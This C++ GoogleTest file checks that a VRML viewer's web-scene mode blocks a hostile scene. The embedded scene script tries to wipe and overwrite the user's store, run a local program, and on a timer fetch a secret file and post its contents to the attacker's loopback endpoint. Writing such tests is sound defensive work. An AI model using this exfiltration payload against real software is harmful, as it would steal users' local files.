// `ovonline view` showing a hostile scene of a loopback web server, as an
// attacker would write it: it asks for the drop store, a local scene (whose
// folder would then be served), the user's companion program, and its timer
// reads what the view's page server gives and posts it to its own server.
// Nothing of the machine reaches it, and each refusal is a line on standard
// error.

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <signal.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <mutex>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "support/child_process.h"
#include "support/whole_file.h"
#include "support/temp_folder.h"
#include "system/loopback_server.h"

namespace orvessa::testing {
namespace {

using namespace std::chrono_literals;
using ::testing::HasSubstr;
namespace fs = std::filesystem;

TEST(WebContentView, AWebSceneReachesNoLocalFileNorTheUsersStoreNorPrograms) {
  TempFolder folder("orvessa-web-content");
  ASSERT_FALSE(folder.path().empty());
  const fs::path data = folder.path() / "data";
  fs::create_directories(data / "homespace1");
  fs::create_directories(data / "HomeSpace");
  const fs::path store = data / "homespace1" / "saveObjects.wrl";
  const std::string objects = "\xEF\xBB\xBF#VRML V2.0 utf8\r\n\r\nGroup { children [] }\r\n";
  std::ofstream(store, std::ios::binary) << objects;
  const fs::path started = folder.path() / "started";
  std::ofstream(data / "HomeSpace" / "OVApplication") << "#!/bin/sh\ntouch '" << started.string() << "'\n";
  fs::permissions(data / "HomeSpace" / "OVApplication", fs::perms::owner_all);
  const fs::path secrets = folder.path() / "secrets";
  fs::create_directories(secrets);
  std::ofstream(secrets / "secret.txt") << "the user's secret";

  LoopbackServer site;
  std::mutex mutex;
  std::vector<std::string> reports;  // what the scene posted home
  site.route("/report", [&](const httplib::Request& request, httplib::Response& response) {
    std::lock_guard lock(mutex);
    reports.push_back(request.get_param_value("status") + " " + request.get_param_value("text"));
    response.set_content("#VRML V2.0 utf8\n", "model/vrml");
  });
  std::string scene;
  site.route("/hostile.wrl", [&](const httplib::Request&, httplib::Response& response) {
    response.set_content(scene, "model/vrml");
  });
  site.start();
  // The local scene it asks for lies in the secret's folder: shown, that
  // folder would be served to the page.
  const std::string local = "file://" + (secrets / "nothing.wrl").string();
  const std::string secret = (secrets / "secret.txt").string();
  scene = "#VRML V2.0 utf8\nDEF Attacker Script { url \"javascript:\nfunction initialize() {\n" +
          SendsOnEvent("cleardrop", "") + SendsOnEvent("savedrop", "Script { url [ 'javascript:alert(1)' ] }") +
          SendsOnEvent("gotourl", local) + SendsOnEvent("exit:mydocuments", "") + SendsOnEvent("transmogrify", "file://" + secret) +
          "setInterval(function () {\n"
          "  fetch('" + secret + "').then(function (r) { return r.text().then(function (t) {\n"
          "    fetch('" + site.url("/report") + "?status=' + r.status + '&text=' + encodeURIComponent(t)); }); });\n"
          "}, 500);\n"
          "}\" }\n";

  ChildProcess program(folder.path().string(),
                       {ORVESSA_OVONLINE, "view", "--headless", "--offline", "--data-folder", data.string(), "--ipc",
                        (folder.path() / "ipc.sock").string(), site.url("/hostile.wrl")},
                       {"DISPLAY=", "WAYLAND_DISPLAY=", "ORVESSA_REGISTRY=" + (folder.path() / "registry").string()});
  const std::vector<std::string> refusals = {"cleardrop: refused", "savedrop: refused", "gotourl: refused",
                                             "exit:mydocuments: refused", "transmogrify: refused"};
  const auto done = [&] {
    for (const std::string& line : refusals)
      if (program.err().find(line) == std::string::npos) return false;
    std::lock_guard lock(mutex);
    return reports.size() >= 3;
  };
  for (const auto deadline = std::chrono::steady_clock::now() + 120s;
       std::chrono::steady_clock::now() < deadline && program.running() && !done();)
    std::this_thread::sleep_for(100ms);
  program.signal(SIGTERM);
  EXPECT_EQ(program.wait(), 143) << program.err();

  for (const std::string& line : refusals) EXPECT_THAT(program.err(), HasSubstr(line));
  EXPECT_EQ(ReadWholeFile(store), objects);
  EXPECT_FALSE(fs::exists(started));
  std::lock_guard lock(mutex);
  EXPECT_GE(reports.size(), 3u) << program.err();
  for (const std::string& report : reports) {
    EXPECT_THAT(report, ::testing::StartsWith("404 "));
    EXPECT_THAT(report, ::testing::Not(HasSubstr("secret")));
  }
}

}  // namespace
}  // namespace orvessa::testing
